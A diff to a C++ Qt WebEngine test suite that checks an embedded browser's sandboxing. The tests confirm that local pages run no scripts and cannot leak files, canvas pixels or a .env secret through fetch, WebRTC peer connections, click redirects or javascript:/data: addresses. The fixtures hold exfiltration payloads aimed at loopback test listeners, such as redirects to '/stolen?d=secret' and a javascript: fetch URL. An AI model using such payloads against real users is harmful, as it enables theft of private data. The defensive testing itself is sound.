@@ -14,7 +14,9 @@
 #include <QMimeData>
 #include <QPointer>
 #include <QSignalSpy>
+#include <QTest>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineSettings>
 
 #include <gtest/gtest.h>
@@ -33,6 +35,11 @@ const bool kWebGlAllowed =
     qputenv("QTWEBENGINE_CHROMIUM_FLAGS",
             qgetenv("QTWEBENGINE_CHROMIUM_FLAGS") + " --ignore-gpu-blocklist");
 
+// The text of the frame "f", or why it cannot be had.
+const QString kFrameText = QStringLiteral(
+    "(function() { try { return document.getElementById('f').contentDocument.body.textContent; }"
+    "  catch (e) { return e.name; } })()");
+
 // Lets the page run for ms.
 void LetRun(int ms) {
   ProcessUntil([] { return false; }, ms);
@@ -43,11 +50,17 @@ public:
   using TQVWebBrowser::TQVWebBrowser;
   QList<TScriptError> dialogs;
   bool answer = true;
+  QList<QUrl> asked;
+  bool openAnswer = false;
 
 protected:
   bool ShowScriptErrorDialog(const TScriptError &error) override {
     dialogs << error;
     return answer;
+  }
+  bool ConfirmDesktopOpen(const QUrl &url) override {
+    asked << url;
+    return openAnswer;
   }
 };
 
@@ -81,6 +94,8 @@ protected:
     m_window.resize(400, 300);
     m_browser.resize(400, 300);
     m_window.show();
+    QObject::connect(&m_browser, &TQVWebBrowser::StatusTextChange, &m_window,
+                     [this](const QString &text) { m_status = text; });
   }
 
   void Write(const QString &name, const QByteArray &html) {
@@ -98,13 +113,51 @@ protected:
     return finished.last().at(0).toBool();
   }
 
+  // Waits for the page a web address leads to.
+  bool LoadWeb(const QString &address) {
+    QSignalSpy complete(&m_browser, &TQVWebBrowser::NavigateComplete);
+    m_browser.Navigate(address);
+    return ProcessUntil(
+        [&] {
+          for (const QList<QVariant> &args : complete)
+            if (args.at(0).toUrl() == QUrl(address))
+              return true;
+          return false;
+        },
+        30000);
+  }
+
+  // Moves the mouse over the page until the browser reports the link under
+  // it (the page takes input only once it has been drawn).
+  bool HoverLink(const QPoint &at, const QString &link) {
+    int step = 0;
+    return ProcessUntil([&] {
+      QTest::mouseMove(m_browser.focusProxy(), at + QPoint(step++ % 2, 0));
+      return m_status.startsWith(link);
+    });
+  }
+
+  // Clicks until what the click must bring about happens: a busy machine
+  // may lose a click made the moment the page is drawn.
+  bool ClickUntil(const QPoint &at, const std::function<bool()> &happened) {
+    for (int attempt = 0; attempt < 5; ++attempt) {
+      QTest::mouseClick(m_browser.focusProxy(), Qt::LeftButton, {}, at);
+      if (ProcessUntil(happened, 2000))
+        return true;
+    }
+    return false;
+  }
+
+  // Runs in a world of the program's own, which sees the page's document
+  // whether or not the page's scripts may run.
   QVariant Js(const QString &code) {
     QVariant result;
     bool done = false;
-    m_browser.page()->runJavaScript(code, [&](const QVariant &v) {
-      result = v;
-      done = true;
-    });
+    m_browser.page()->runJavaScript(code, QWebEngineScript::ApplicationWorld,
+                                    [&](const QVariant &v) {
+                                      result = v;
+                                      done = true;
+                                    });
     EXPECT_TRUE(ProcessUntil([&] { return done; }));
     return result;
   }
@@ -112,6 +165,7 @@ protected:
   const QString m_dir = QString::fromStdString(zytest::makeTempDir("web"));
   DropRecorder m_window;
   TestBrowser m_browser{&m_window};
+  QString m_status; // the last status text
 };
 
 TEST_F(QVWebBrowserGuiTest, PageShowsItsPictureAndReportsTheLoad) {
@@ -140,32 +194,32 @@ TEST_F(QVWebBrowserGuiTest, OptionsReachTheEngine) {
   ASSERT_TRUE(Load("page.html"));
   EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 0);
 
-  Write("script.html", "<html><head><title>still</title></head><body>"
-                       "<script>document.title = 'ran';</script></body></html>");
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>still</title></head><body>"
+              "<script>document.title = 'ran';</script></body></html>");
   m_browser.SetDownloadOptions({O::dclImages, O::dclNoScripts});
-  ASSERT_TRUE(Load("script.html"));
+  ASSERT_TRUE(LoadWeb(web.Address() + "/script.html"));
   EXPECT_EQ(m_browser.title(), "still");
   m_browser.SetDownloadOptions({O::dclImages});
-  ASSERT_TRUE(Load("script.html"));
+  ASSERT_TRUE(LoadWeb(web.Address() + "/script.html"));
   EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "ran"; }));
 
-  Write("inner.html",
-        "<html><body><script>parent.postMessage('inner', '*');</script></body></html>");
-  Write("frames.html", "<html><head><title>outer</title></head><body><script>"
-                       "addEventListener('message', function(e) { document.title = e.data; });"
-                       "</script><iframe src='inner.html'></iframe></body></html>");
+  Write("inner.html", "<html><body>inner</body></html>");
+  Write("frames.html", "<html><head><title>outer</title></head><body>"
+                       "<iframe id='f' src='inner.html'></iframe></body></html>");
   m_browser.SetDownloadOptions({O::dclImages, O::dclNoFrameDownload});
-  Load("frames.html");
-  LetRun(1000);
-  EXPECT_EQ(m_browser.title(), "outer");
+  ASSERT_TRUE(Load("frames.html"));
+  EXPECT_NE(Js(kFrameText).toString(), "inner");
   m_browser.SetDownloadOptions({});
   ASSERT_TRUE(Load("frames.html"));
-  EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "inner"; }));
+  EXPECT_EQ(Js(kFrameText).toString(), "inner");
 }
 
 // A received page whose script tries every way to read other files of the
-// user and to send them out. It reads none, sends nothing, and still shows
-// its own picture and style sheet; a web page still reaches the network.
+// user and to send them out. Its script does not run, it sends nothing, and
+// it still shows its own picture and style sheet; a web page still reaches
+// the network.
 TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoOtherFileAndSendsNothingOut) {
   zytest::LoopbackListener listener;
   ASSERT_TRUE(listener.Listening());
@@ -211,8 +265,7 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoOtherFileAndSendsNothingOut) {
             .toUtf8());
 
   ASSERT_TRUE(Load("scrap/thief.html"));
-  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("ran:"); }));
-  EXPECT_EQ(m_browser.title().toStdString(), "ran:");
+  EXPECT_EQ(m_browser.title().toStdString(), "start");
   EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
   EXPECT_EQ(Js("getComputedStyle(document.body).backgroundColor").toString(), "rgb(0, 255, 0)");
   LetRun(500);
@@ -227,8 +280,9 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoOtherFileAndSendsNothingOut) {
   EXPECT_TRUE(ProcessUntil([&] { return listener.Received().contains("GET /from-web"); }));
 }
 
-// Sound a page plays is open to its script (Web Audio, captureStream): a
-// local page plays sound files of its own folder only.
+// Sound a page plays would be open to a script (Web Audio, captureStream),
+// should one ever run on a local page: it plays sound files of its own
+// folder only.
 TEST_F(QVWebBrowserGuiTest, ALocalPagePlaysSoundOfItsOwnFolderOnly) {
   ASSERT_TRUE(QDir(m_dir).mkpath("private") && QDir(m_dir).mkpath("scrap/media"));
   // 0.1 s of 8-bit mono PCM at 8 kHz.
@@ -240,27 +294,28 @@ TEST_F(QVWebBrowserGuiTest, ALocalPagePlaysSoundOfItsOwnFolderOnly) {
     wav[4 + i] = char(riffSize >> (8 * i));
   Write("private/voice.wav", wav);
   Write("scrap/media/voice.wav", wav);
-  Write("scrap/sound.html",
-        "<html><head><title>start</title></head><body><script>"
-        "var got = {}, left = 2;"
-        "function note(id, what) { got[id] = what;"
-        "  if (--left == 0) document.title = 'own=' + got.own + ' other=' + got.other; }"
-        "[['own', 'media/voice.wav'], ['other', '../private/voice.wav']].forEach(function(a) {"
-        "  var el = new Audio(); el.preload = 'auto';"
-        "  el.onloadedmetadata = function() { note(a[0], 'loaded'); };"
-        "  el.onerror = function() { note(a[0], 'refused'); };"
-        "  el.src = a[1]; });"
-        "</script></body></html>");
+  Write("scrap/sound.html", "<html><head><title>start</title></head><body></body></html>");
+  const QString script = QStringLiteral(
+      "var got = {}, left = 2;"
+      "function note(id, what) { got[id] = what;"
+      "  if (--left == 0) document.title = 'own=' + got.own + ' other=' + got.other; }"
+      "[['own', 'media/voice.wav'], ['other', '../private/voice.wav']].forEach(function(a) {"
+      "  var el = new Audio(); el.preload = 'auto';"
+      "  el.onloadedmetadata = function() { note(a[0], 'loaded'); };"
+      "  el.onerror = function() { note(a[0], 'refused'); };"
+      "  el.src = a[1]; });");
 
   ASSERT_TRUE(Load("scrap/sound.html"));
+  Js(script);
   ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("own="); }))
       << m_browser.title().toStdString();
   EXPECT_EQ(m_browser.title().toStdString(), "own=loaded other=refused");
 }
 
-// A received page draws one of the user's photos, from another folder, into
-// canvases and tries every way to read the pixels back and send them out.
-// Each attempt fails and nothing is sent, and the photo still shows.
+// A script in a received page, should one ever run, draws one of the user's
+// photos, from another folder, into canvases and tries every way to read the
+// pixels back and send them out. Each attempt fails and nothing is sent, and
+// the photo still shows.
 TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
   zytest::LoopbackListener listener;
   ASSERT_TRUE(listener.Listening());
@@ -269,7 +324,7 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
   photo.fill(QColor(10, 200, 30));
   ASSERT_TRUE(photo.save(m_dir + "/photos/photo.png"));
   // Each attempt adds "<how>:<error>" or "<how>:none" (no such interface) to
-  // the title, or sends what it read and adds "<how>=<length>"; "w<width>"
+  // the outcome, or sends what it read and adds "<how>=<length>"; "w<width>"
   // tells that the photo shows.
   const QString attempts = QStringLiteral(
       "var out = [], pending = 0;"
@@ -290,13 +345,17 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
       "function pixel(gl, img) { if (!gl) return null; texture(gl, img); var p = new Uint8Array(4);"
       "  gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, p); return p.join('.'); }"
       "function drawn(c, img) { var x = c.getContext('2d'); x.drawImage(img, 0, 0); return x; }");
-  Write(
-      "scrap/canvas.html",
+  Write("scrap/canvas.html",
+        QStringLiteral(
+            "<html><head><title>start</title></head><body>"
+            "<img id='pic' src='PHOTO'><canvas id='c2d'></canvas><canvas id='cgl'></canvas>"
+            "</body></html>")
+            .replace("PHOTO", QUrl::fromLocalFile(m_dir + "/photos/photo.png").toString())
+            .toUtf8());
+  const QString script =
       QStringLiteral(
-          "<html><head><title>start</title></head><body>"
-          "<img id='pic' src='PHOTO'><canvas id='c2d'></canvas><canvas id='cgl'></canvas>"
-          "<script>ATTEMPTS"
-          "onload = function() {"
+          "ATTEMPTS"
+          "(function() {"
           "  var img = document.getElementById('pic');"
           "  out.push('w' + img.naturalWidth);"
           "  var c = document.getElementById('c2d'), x = drawn(c, img);"
@@ -345,20 +404,21 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
           "      if (/^[0-9.]+$/.test(e.data[i])) send(how, e.data[i]);"
           "      else out.push(how + ':' + e.data[i]); }); --pending; };"
           "    w.postMessage(bitmap, [bitmap]); });"
-          "  (function wait() { if (pending) setTimeout(wait, 50);"
-          "    else document.title = 'ran:' + out.sort().join(' '); })();"
-          "};"
-          "</script></body></html>")
+          "})();")
           .replace("ATTEMPTS", attempts)
-          .replace("PHOTO", QUrl::fromLocalFile(m_dir + "/photos/photo.png").toString())
-          .replace("HTTP", listener.Address())
-          .toUtf8());
+          .replace("HTTP", listener.Address());
 
   ASSERT_TRUE(kWebGlAllowed);
   ASSERT_TRUE(Load("scrap/canvas.html"));
-  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("ran:"); }));
+  Js(script);
+  // The page's timers do not run: the attempts are polled from here.
+  QString outcome;
+  ASSERT_TRUE(ProcessUntil([&] {
+    outcome = Js("pending ? '' : 'ran:' + out.sort().join(' ')").toString();
+    return !outcome.isEmpty();
+  }));
   // In the order of their names, as some answer later than others.
-  EXPECT_EQ(m_browser.title().toStdString(),
+  EXPECT_EQ(outcome.toStdString(),
             "ran:blob:SecurityError ctlgl:none frame:none get:SecurityError gl2:none gl:none "
             "off:SecurityError offgl:none stream:SecurityError url:SecurityError w20 "
             "worker:SecurityError workergl:none");
@@ -367,11 +427,14 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
 }
 
 TEST_F(QVWebBrowserGuiTest, ScriptErrorsGoToTheOwner) {
-  Write("error.html", "<html><head><title>0</title></head><body><script>\n"
-                      "var n = 0;\n"
-                      "setInterval(function() { document.title = String(++n); }, 20);\n"
-                      "setTimeout(function() { undefinedFunction(); }, 100);\n"
-                      "</script></body></html>");
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>0</title></head><body><script>\n"
+              "var n = 0;\n"
+              "setInterval(function() { document.title = String(++n); }, 20);\n"
+              "setTimeout(function() { undefinedFunction(); }, 100);\n"
+              "</script></body></html>");
+  const QString page = web.Address() + "/error.html";
   auto ticking = [&] {
     const QString before = m_browser.title();
     LetRun(400);
@@ -387,7 +450,7 @@ TEST_F(QVWebBrowserGuiTest, ScriptErrorsGoToTheOwner) {
     ++errors;
     continueScript = showDialog = false;
   };
-  ASSERT_TRUE(Load("error.html"));
+  ASSERT_TRUE(LoadWeb(page));
   ASSERT_TRUE(ProcessUntil([&] { return errors == 1; }));
   // Script goes off in the page's process a moment later, and stays off.
   EXPECT_TRUE(ProcessUntil([&] { return !ticking(); }));
@@ -396,15 +459,15 @@ TEST_F(QVWebBrowserGuiTest, ScriptErrorsGoToTheOwner) {
 
   // A handler that leaves both: the browser's dialog, whose answer decides.
   m_browser.OnScriptError = [&](TQVWebBrowser *, bool &, bool &) { ++errors; };
-  ASSERT_TRUE(Load("error.html")); // scripts run again on the next page
+  ASSERT_TRUE(LoadWeb(page)); // scripts run again on the next page
   ASSERT_TRUE(ProcessUntil([&] { return errors == 2; }));
   ASSERT_EQ(m_browser.dialogs.size(), 1);
-  EXPECT_EQ(m_browser.dialogs[0].source, QUrl::fromLocalFile(m_dir + "/error.html").toString());
+  EXPECT_EQ(m_browser.dialogs[0].source, page);
   EXPECT_TRUE(ticking());
 
   m_browser.OnScriptError = nullptr;
   m_browser.answer = false;
-  ASSERT_TRUE(Load("error.html"));
+  ASSERT_TRUE(LoadWeb(page));
   ASSERT_TRUE(ProcessUntil([&] { return m_browser.dialogs.size() == 2; }));
   // Script goes off in the page's process a moment later, and stays off.
   EXPECT_TRUE(ProcessUntil([&] { return !ticking(); }));
@@ -438,6 +501,186 @@ TEST_F(QVWebBrowserGuiTest, CopySelectAllAndZoom) {
   ASSERT_TRUE(Load("page.html"));
   EXPECT_DOUBLE_EQ(m_browser.page()->zoomFactor(), ZoomFactorForLevel(4));
   EXPECT_FALSE(m_browser.ExecWB(1)); // not supported
+}
+
+// Whatever the order of navigations, a page from the disk (HTML, SVG, its
+// frames) runs none of its scripts and still shows; a web page runs its own.
+TEST_F(QVWebBrowserGuiTest, LocalPagesRunNoScriptWebPagesDo) {
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>web</title></head><body>"
+              "<script>document.title = 'web ran';</script></body></html>");
+  const QString ran = QStringLiteral("document.documentElement.setAttribute('data-ran', 'yes');");
+  Write("local.html", ("<html><head><title>local</title></head><body><script>" + ran +
+                       "document.title = 'local ran';</script><img id='pic' src='pic.png'>"
+                       "<iframe id='f' src='frame.html'></iframe></body></html>")
+                          .toUtf8());
+  Write("frame.html", ("<html><head><script>" + ran +
+                       "parent.document.title = 'frame ran';</script></head><body>frame shows"
+                       "</body></html>")
+                          .toUtf8());
+  Write("drawing.svg", ("<svg xmlns='http://www.w3.org/2000/svg' width='20' height='10'>"
+                        "<rect width='20' height='10' fill='red'/><script>" +
+                        ran + "</script></svg>")
+                           .toUtf8());
+  const QString ranHere = QStringLiteral("document.documentElement.getAttribute('data-ran')");
+  for (int round = 0; round < 2; ++round) {
+    SCOPED_TRACE(round);
+    ASSERT_TRUE(Load("local.html"));
+    EXPECT_EQ(m_browser.title(), "local");
+    EXPECT_TRUE(Js(ranHere).isNull());
+    EXPECT_EQ(Js(kFrameText).toString(), "frame shows");
+    EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
+    ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
+    EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "web ran"; }));
+    ASSERT_TRUE(Load("drawing.svg"));
+    EXPECT_TRUE(Js(ranHere).isNull());
+    EXPECT_EQ(Js("document.querySelector('rect').getBBox().width").toInt(), 20);
+    ASSERT_TRUE(LoadWeb(web.Address() + "/again.html"));
+    EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "web ran"; }));
+  }
+}
+
+// Received pages and drawings, kept beside the user's files, try to send
+// what they can read by peer connections (TURN over UDP and TCP, STUN),
+// which no request filter sees: nothing arrives.
+TEST_F(QVWebBrowserGuiTest, ALocalPageSendsNothingByPeerConnections) {
+  ASSERT_TRUE(QDir(m_dir).mkpath("home/proj") && QDir(m_dir).mkpath("home/Downloads"));
+  Write("home/proj/.env", "SECRET_KEY=\"envsecret\"\n");
+  Write("home/Downloads/bank.html", "<html><body>banksecret</body></html>");
+  struct TCase {
+    const char *name;
+    const char *page; // LEAK stands for the sending script
+  } const cases[] = {
+      {"rtc.html", "<html><body><script>LEAK leak('html');</script></body></html>"},
+      {"rtc.svg", "<svg xmlns='http://www.w3.org/2000/svg'><script><![CDATA[LEAK leak('svg');]]>"
+                  "</script></svg>"},
+      {"env.html", "<html><body><script src='ENV'></script>"
+                   "<script>LEAK leak('env-' + SECRET_KEY);</script></body></html>"},
+      {"frame.html", "<html><body><iframe id='f' src='bank.html'></iframe><script>LEAK"
+                     "onload = function() { var text;"
+                     "  try { text = frames[0].document.body.textContent; }"
+                     "  catch (e) { text = e.name; } leak('frame-' + text); };</script>"
+                     "</body></html>"},
+  };
+  const QString env = QUrl::fromLocalFile(m_dir + "/home/proj/.env").toString();
+  struct TListeners {
+    zytest::UdpListener udp;
+    zytest::LoopbackListener tcp;
+  };
+  for (const TCase &c : cases) {
+    SCOPED_TRACE(c.name);
+    TListeners page, control;
+    ASSERT_TRUE(page.udp.Port() && page.tcp.Listening() && control.udp.Port());
+    const QString leak =
+        zytest::PeerConnectionLeak(page.udp.Port(), QUrl(page.tcp.Address()).port());
+    Write(QStringLiteral("home/Downloads/") + c.name,
+          QString::fromUtf8(c.page).replace("LEAK", leak).replace("ENV", env).toUtf8());
+    ASSERT_TRUE(Load(QStringLiteral("home/Downloads/") + c.name));
+    // The program's own script, started later in the same page, gets through:
+    // what the page's would have sent has arrived by then.
+    Js(zytest::PeerConnectionLeak(control.udp.Port(), QUrl(control.tcp.Address()).port()) +
+       "leak('control');");
+    EXPECT_TRUE(ProcessUntil(
+        [&] { return control.udp.Datagrams().size() >= 2 && control.tcp.Connections() >= 1; }));
+    EXPECT_TRUE(page.udp.Datagrams().isEmpty());
+    EXPECT_EQ(page.tcp.Connections(), 0);
+    Js("pcs.forEach(function(pc) { pc.close(); })");
+  }
+}
+
+// Clicks into a local page follow its links and run none of its handlers: the
+// one that would send what the page read with the navigation does not.
+TEST_F(QVWebBrowserGuiTest, AClickOnALocalPageSendsNoData) {
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>web</title></head><body>"
+              "<script>document.title = 'web ran';</script></body></html>");
+  Write("click.html",
+        QStringLiteral("<html><head><title>click</title></head><body style='margin:0'>"
+                       "<a href='HTTP/clicked' style='display:block;height:300px'>go</a><script>"
+                       "document.body.onclick = function(e) { e.preventDefault();"
+                       "  location.href = 'HTTP/stolen?d=secret'; };</script></body></html>")
+            .replace("HTTP", web.Address())
+            .toUtf8());
+  ASSERT_TRUE(Load("click.html"));
+  ASSERT_TRUE(HoverLink(QPoint(50, 50), web.Address() + "/clicked"));
+  ASSERT_TRUE(ClickUntil(QPoint(50, 50), [&] { return web.Received().contains("GET /clicked"); }));
+  EXPECT_FALSE(web.Received().contains("stolen")) << web.Received().toStdString();
+  // The web page it leads to runs its scripts.
+  EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "web ran"; }));
+}
+
+// Another program's address reaches the desktop only from a link the user
+// clicked, after a question that names it; an address a script chooses on
+// a click never does.
+TEST_F(QVWebBrowserGuiTest, OnlyAClickedLinkReachesTheDesktopAfterAQuestion) {
+  // A stand-in for the desktop's opener, first on the path, logs what it gets.
+  ASSERT_TRUE(QDir(m_dir).mkpath("bin"));
+  const QString log = m_dir + "/opened.log";
+  Write("bin/xdg-open", ("#!/bin/sh\necho \"$@\" >> '" + log + "'\n").toUtf8());
+  ASSERT_TRUE(QFile(m_dir + "/bin/xdg-open")
+                  .setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
+  qputenv("PATH", (m_dir + "/bin:").toUtf8() + qgetenv("PATH"));
+  const auto logged = [&] {
+    QFile f(log);
+    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+  };
+
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>web</title></head><body style='margin:0'>"
+              "<a href='mailto:x@example.invalid' style='display:block;height:100px'>mail</a>"
+              "<div id='other' style='height:200px'>other</div><script>"
+              "document.getElementById('other').onclick = function() {"
+              "  location.href = 'some-scheme://x/SECRET'; document.title = 'tried'; };"
+              "</script></body></html>");
+  ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
+  QWidget *view = m_browser.focusProxy();
+  ASSERT_TRUE(view);
+  ASSERT_TRUE(HoverLink(QPoint(50, 40), "mailto:"));
+
+  const auto clickLink = [&] {
+    EXPECT_TRUE(HoverLink(QPoint(50, 40), "mailto:"));
+    QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(50, 40));
+  };
+  clickLink(); // answered no
+  ASSERT_TRUE(ProcessUntil([&] { return m_browser.asked.size() == 1; }));
+  m_browser.openAnswer = true;
+  clickLink();
+  ASSERT_TRUE(ProcessUntil([&] { return logged() == "mailto:x@example.invalid\n"; }));
+  // A script's address, on a click beside the link: neither asked nor opened,
+  // as the next link clicked shows.
+  QTest::mouseMove(view, QPoint(50, 200));
+  QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(50, 200));
+  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title() == "tried"; }));
+  clickLink();
+  ASSERT_TRUE(ProcessUntil([&] { return logged().count("mailto:") == 2; }));
+  EXPECT_EQ(logged(), "mailto:x@example.invalid\nmailto:x@example.invalid\n");
+  EXPECT_EQ(m_browser.asked, QList<QUrl>(3, QUrl("mailto:x@example.invalid")));
+}
+
+// A shortcut naming a script, after a web page of the user's, neither runs it
+// in that page nor leaves the page showing; the status bar says why.
+TEST_F(QVWebBrowserGuiTest, AScriptAddressIsRefusedAndTheLastPageGoes) {
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>site</title></head><body>site</body></html>");
+  ASSERT_TRUE(LoadWeb(web.Address() + "/site.html"));
+  QSignalSpy status(&m_browser, &TQVWebBrowser::StatusTextChange);
+  for (const char *address :
+       {"javascript:fetch('/stolen?from=' + location.href)", "vbscript:msgbox(1)",
+        "data:text/html,<script>fetch('/stolen')</script>", "blob:http://127.0.0.1/x"}) {
+    SCOPED_TRACE(address);
+    status.clear();
+    m_browser.Navigate(QString::fromLatin1(address));
+    ASSERT_FALSE(status.isEmpty());
+    EXPECT_TRUE(status.last().at(0).toString().contains(QString::fromLatin1(address).left(10)));
+    EXPECT_TRUE(ProcessUntil([&] { return m_browser.url().toString().startsWith("about:blank"); }));
+  }
+  // Requests reach the listener in order: this one comes after any stolen.
+  ASSERT_TRUE(LoadWeb(web.Address() + "/after.html"));
+  EXPECT_FALSE(web.Received().contains("stolen")) << web.Received().toStdString();
 }
 
 TEST_F(QVWebBrowserGuiTest, DropsGoToTheParentAlsoAfterTheRendererRestarts) {
